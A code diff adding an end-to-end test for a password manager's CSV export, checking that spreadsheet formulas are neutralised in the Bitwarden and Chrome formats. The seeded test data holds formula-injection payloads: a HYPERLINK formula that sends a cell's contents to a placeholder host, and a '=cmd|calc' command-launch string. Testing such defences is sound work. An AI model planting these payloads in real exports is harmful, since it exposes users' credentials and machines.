@@ -6,6 +6,7 @@ import { expect, keysShown, openQuillox, test } from './support/e2e-fixtures.js'
 import { makeTempDir, startQuillox, type QuilloxProcess } from './support/quillox-process.js';
 import { messagesEn as en } from '../src/shared/l10n/messages-en.js';
 import { columnsByMeaning } from '../src/shared/exchange/column-meaning.js';
+import { readImport } from '../src/shared/exchange/read-import.js';
 import { fixtureText, importFixtures } from './support/import-fixtures.js';
 import { readSecureStore, seedVault } from './support/seed.js';
 
@@ -265,6 +266,80 @@ test.describe('CSV export', () => {
       await other?.stop();
       await removeFolders(quillox);
       if (other) await removeFolders(other);
+    }
+  });
+
+  test("defuses formulas in Bitwarden's and Chrome's files too, and says which options are Quillox's own", async ({
+    page,
+  }) => {
+    const dataDir = await makeTempDir();
+    await seedVault(dataDir, [
+      {
+        key: '=HYPERLINK("HTTP://X.INVALID/?"&C2)',
+        user: '+ana',
+        password: '-1',
+        isStarred: true,
+        urls: ['@x.example', 'https://y.example/'],
+        notes: '=cmd|calc',
+      },
+      { key: 'SHOP', user: 'a=b', password: 'plain-1', isStarred: false },
+    ]);
+    const quillox = await startQuillox({ dataDir });
+    const file = path.join(quillox.downloadsDir, exportName);
+    try {
+      await openQuillox(page, quillox);
+      await openSettings(page);
+      for (const [format, name, read] of [
+        [
+          'Bitwarden (CSV)',
+          'Bitwarden',
+          {
+            key: '\'=HYPERLINK("HTTP://X.INVALID/?"&C2)',
+            user: "'+ana",
+            password: "'-1",
+            isStarred: true,
+            urls: ["'@x.example", 'https://y.example/'],
+            notes: "'=cmd|calc",
+          },
+        ],
+        [
+          'Chrome (CSV)',
+          'Chrome, Edge, Brave',
+          {
+            key: '\'=HYPERLINK("HTTP://X.INVALID/?"&C2)',
+            user: "'+ana",
+            password: "'-1",
+            isStarred: false,
+            urls: ["'@x.example"],
+            notes: "'=cmd|calc",
+          },
+        ],
+      ] as const) {
+        const dialog = await openExportOptions(page);
+        await dialog.getByRole('combobox', { name: 'File format' }).click();
+        await page.getByRole('option', { name: format }).click();
+        await expect(dialog.getByText(en.exportForeignFormatNote)).toBeVisible();
+        await expect(dialog.getByLabel('Include Starred')).toBeDisabled();
+        await expect(dialog.getByLabel('Include Header')).toBeDisabled();
+        await dialog.getByRole('checkbox', { name: 'Safe for spreadsheets' }).check();
+        await dialog.getByRole('button', { name: 'Export' }).click();
+        const overwrite = page.getByRole('dialog', { name: 'File Already Exists' });
+        const done = page.getByRole('status').filter({ hasText: 'Data exported successfully.' });
+        await expect(overwrite.or(done)).toBeVisible();
+        if (await overwrite.isVisible())
+          await overwrite.getByRole('button', { name: 'Yes' }).click();
+        await seeNotice(page, 'Data exported successfully.');
+
+        const reading = readImport(await readFile(file, 'utf8'));
+        expect(reading.format).toBe(name);
+        expect(reading.entries).toEqual([
+          read,
+          { key: 'SHOP', user: 'a=b', password: 'plain-1', isStarred: false },
+        ]);
+      }
+    } finally {
+      await quillox.stop();
+      await removeFolders(quillox);
     }
   });
 
